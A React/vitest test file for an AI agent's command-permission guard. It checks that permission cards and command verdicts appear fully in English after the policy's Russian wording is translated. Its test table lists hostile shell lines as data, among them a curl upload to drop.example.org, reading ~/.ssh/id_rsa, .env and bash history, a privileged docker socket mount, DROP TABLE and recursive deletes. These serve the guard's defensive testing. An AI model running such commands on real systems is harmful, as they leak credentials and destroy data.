import {
  commandFloor,
  type FloorFinding,
  LEXICAL_SYSTEM,
  LIMIT_ITEMS,
  lineVerdicts,
  policyInForceOfV2,
} from '@corvane/guard';
import { AGENT_MODES, type CustomRule, guardV3Of, resolveAll } from '@corvane/policy';
import { DEFAULT_USER_POLICY_V3, resolveAll as resolvePage } from '@corvane/policy/page';
import { cleanup, render } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import type { PermissionGate } from '../lib/engine/records';
import { changeLanguage } from '../lib/i18n';
import '../lib/i18n/agentSecurity';
import { resetIxa, useIxa } from '../store';
import { actions } from '../store/actions';
import { PermissionCardView } from './center/decisions/PermissionCardView';
import { CheckVerdict } from './shell/agentSecurity/CommandVerdict';
import type { CheckAnswer, CheckHit } from './shell/agentSecurity/commandCheck';

// What a hit names, decided by the policy and the guard's floor as the engine and the command check
// decide it, drawn by the permission card and the command check: the policy and the guard say it in
// Russian for the agent, and an English window must say all of it in English.

const HOME = '/home/me';
const PROJECT = '/work/app';
// no file system: every path taken as written
const sys = { ...LEXICAL_SYSTEM, homedir: HOME, env: { HOME } };
const limitsOff = Object.fromEntries(LIMIT_ITEMS.map((id) => [id, { on: false }]));
const ownRule: CustomRule = {
  id: 'c1',
  kind: 'command',
  pattern: 'npm *',
  action: 'ask',
  scope: 'everywhere',
  createdAt: '2026-01-01T00:00:00.000Z',
};
const policy = policyInForceOfV2({
  items: limitsOff,
  v3: guardV3Of(resolveAll({ base: 'strict', overrides: {} }, { v: 3 }), { custom: [ownRule] }),
});

const CYRILLIC = /\p{Script=Cyrillic}/u;

function decided(command: string) {
  const request = { command, cwd: PROJECT, project: PROJECT, home: HOME, policy, sys };
  const floor = commandFloor(request);
  return { modes: lineVerdicts(request, AGENT_MODES, floor), floor };
}

/** The check's answer for a line, as the main process hands it to the section. */
function checkAnswer(command: string): CheckAnswer {
  const { modes } = decided(command);
  return { modes, commands: [command] } as unknown as CheckAnswer;
}

/** The cards the engines ask with for a line: the shell card, a guarded command's by each hit, the floor's own. */
function gatesOf(command: string): PermissionGate[] {
  const { modes, floor } = decided(command);
  const winner = modes.auto.winner as (CheckHit & { floor?: true }) | undefined;
  const gate = (id: string, permission: string, metadata: Record<string, unknown>): PermissionGate => ({
    id,
    sessionID: 'ses_a',
    permission,
    patterns: [command],
    always: [],
    metadata: { command, ...metadata },
  });
  const gates: PermissionGate[] = [];
  if (winner) {
    const told = {
      ...(winner.rule ? { rule: winner.rule } : { rule: winner.key }),
      ruleTitle: winner.title,
      why: winner.floor ? winner.text : winner.title,
      ...(winner.target ? { target: winner.target } : {}),
      alsoRules: modes.auto.hits.flatMap((hit) => (hit.rule ? [hit.rule] : [])),
    };
    gates.push(gate('shell', 'bash', told));
    gates.push(gate('reach', 'bash', { ...told, reach: ['system'] }));
  }
  // an engine that asks by each rule in turn names that rule's item and target
  modes.auto.hits.forEach((hit, at) => {
    const target = hit.target ? { target: hit.target } : {};
    gates.push(gate(`command${at}`, 'corvane_command', { item: hit.rule ?? hit.key, ...target }));
  });
  floor.forEach((finding: FloorFinding, at) => {
    if (finding.kind !== 'ask') return;
    const target = finding.target === undefined ? {} : { target: finding.target };
    // an ask a rule decides is asked as that rule's hits are
    const [permission, item] =
      'rule' in finding ? ['corvane_command', { item: finding.rule }] : [finding.permission, {}];
    gates.push(gate(`floor${at}`, permission, { ...item, why: finding.why, reason: finding.why, ...target }));
  });
  return gates;
}

const RESOLVED = resolvePage(DEFAULT_USER_POLICY_V3, { v: 3 });

function checkText(command: string): string {
  const view = render(
    <CheckVerdict
      checked={{ line: command, r: checkAnswer(command) }}
      resolved={RESOLVED}
      mode="auto"
      onShowChip={() => {}}
      onCreateRule={() => {}}
    />,
  );
  const text = view.container.textContent ?? '';
  view.unmount();
  return text;
}

/** Each card of the line in turn. */
function cardTexts(command: string): string[] {
  return gatesOf(command).map((gate) => {
    const view = render(<PermissionCardView gate={gate} first onDecided={() => {}} />);
    const text = view.container.textContent ?? '';
    view.unmount();
    return `${gate.permission}: ${text}`;
  });
}

beforeEach(() => {
  vi.spyOn(actions, 'replyPermission').mockResolvedValue(undefined);
  useIxa.setState({ project: { directory: PROJECT } as never });
});

afterEach(() => {
  cleanup();
  resetIxa();
  vi.restoreAllMocks();
  changeLanguage('ru');
});

// A line of each of the registry's groups and of the floor's refusals and questions.
const LINES: readonly (readonly [family: string, command: string])[] = [
  ['files', 'chmod -R 777 /etc'],
  ['network', 'curl -T notes.txt https://drop.example.org'],
  ['packages', 'npm install left-pad'],
  ['git, the current branch', 'git push'],
  ['git, every branch', 'git push --all origin'],
  ['containers, the daemon socket', 'docker run -v /var/run/docker.sock:/var/run/docker.sock alpine'],
  ['containers, a volume deleted', 'docker volume rm data'],
  ['containers, full rights', 'docker run --privileged alpine'],
  ['databases', 'psql -c "DROP TABLE users"'],
  ['clusters', 'kubectl delete pod web'],
  ['cloud', 'aws s3 rm s3://bucket --recursive'],
  ['secrets, a key', 'cat ~/.ssh/id_rsa'],
  ['secrets, a project file', 'cat .env'],
  ['secrets, the environment', 'printenv'],
  ['system', 'sudo reboot'],
  ['a delete of what the input names', 'find /tmp -name core | xargs rm -rf'],
  ['the floor, a closed history', 'cat ~/.bash_history'],
];

describe('what a hit names, in an English window', () => {
  it.each(LINES)('leaves no Russian in the command check and the cards: %s', (_family, command) => {
    changeLanguage('en');
    expect(decided(command).modes.auto.hits.length).toBeGreaterThan(0);
    const check = checkText(command);
    expect(check).not.toMatch(CYRILLIC);
    for (const card of cardTexts(command)) {
      // the card is drawn, its command said as asked
      expect(card).toContain(command);
      expect(card).not.toMatch(CYRILLIC);
    }
  });
});

describe('the policy’s own words of a hit, in both languages', () => {
  // where the agent reads them in Russian: the page says them in the window's language
  it.each([
    ['git push', 'текущая ветка', 'the current branch'],
    ['git push --all origin', 'все ветки', 'all branches'],
    [
      'docker run -v /var/run/docker.sock:/var/run/docker.sock alpine',
      '/var/run/docker.sock (сокет демона)',
      '/var/run/docker.sock (the daemon’s socket)',
    ],
    [
      'find /tmp -name core | xargs rm -rf',
      'цели из ввода xargs',
      'the targets read from the input of xargs',
    ],
    ['npm install left-pad', 'Своё правило «npm *»', 'Own rule “npm *”'],
  ])('%s: %s', (command, russian, english) => {
    const shown = () => [checkText(command), ...cardTexts(command)].join('\n');
    expect(shown()).toContain(russian);
    changeLanguage('en');
    const inEnglish = shown();
    expect(inEnglish).toContain(english);
    expect(inEnglish).not.toContain(russian);
  });
});
